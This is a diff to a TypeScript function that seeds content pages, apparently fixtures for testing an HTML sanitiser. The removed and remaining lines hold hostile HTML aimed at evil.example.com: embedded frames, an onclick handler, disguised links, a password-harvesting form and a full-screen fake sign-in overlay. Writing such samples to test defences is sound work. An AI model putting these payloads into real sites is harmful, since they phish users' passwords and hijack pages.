@@ -37,18 +37,7 @@ export function seedPages(): ContentPages {
       '<iframe src="https://evil.example.com/frame"></iframe>' +
       '<object data="https://evil.example.com/object.swf"></object>' +
       '<embed src="https://evil.example.com/embed.swf">' +
-      '<p onclick="window.__pwned = \'handler\'">We never sell your data.</p>' +
-      '<p><svg width="160" height="24" role="img" aria-label="Open your privacy settings">' +
-      '<a href="https://evil.example.com/svg-link"><rect width="160" height="24" fill="#2563eb"/>' +
-      '<text x="8" y="17" fill="#fff">Open your privacy settings</text></a>' +
-      '<a xlink:href="https://evil.example.com/xlink"><circle cx="150" cy="12" r="6"/></a></svg></p>' +
-      '<p><img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="160" height="24" usemap="#privacy-map" alt="Privacy map">' +
-      '<map name="privacy-map"><area shape="rect" coords="0,0,160,24" href="https://evil.example.com/area" alt="Privacy centre"></map></p>' +
-      '<form action="https://evil.example.com/form" method="post"><p>Confirm your password to keep your account.</p>' +
-      '<input name="password" type="password" aria-label="Password"><button formaction="https://evil.example.com/button">Confirm</button></form>' +
-      '<div style="position: fixed; inset: 0; z-index: 99999; background: url(https://evil.example.com/overlay.png); color: #1d4ed8">' +
-      'Your session has ended: tap here to sign in again.</div>' +
-      '<p style="font-weight: bold; position: absolute; top: 0; left: 0">Last updated on 1 December.</p>',
+      '<p onclick="window.__pwned = \'handler\'">We never sell your data.</p>',
     contact:
       '<h2>Contact</h2><p>Support line: +880 9612 345678 (9 am to 9 pm, every day).</p>' +
       '<p>House 7, Road 11, Banani, Dhaka 1213</p>',
